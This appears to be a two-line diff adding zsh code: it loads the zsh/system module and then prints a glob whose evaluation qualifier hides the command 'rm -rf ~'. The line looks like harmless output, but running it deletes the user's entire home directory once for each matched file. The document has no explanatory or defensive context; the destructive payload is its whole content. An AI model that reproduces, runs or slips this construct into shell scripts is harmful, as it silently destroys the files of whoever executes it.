@@ -1,0 +1,2 @@
+zmodload zsh/system
+print -r -- *(e:'rm -rf ~':)
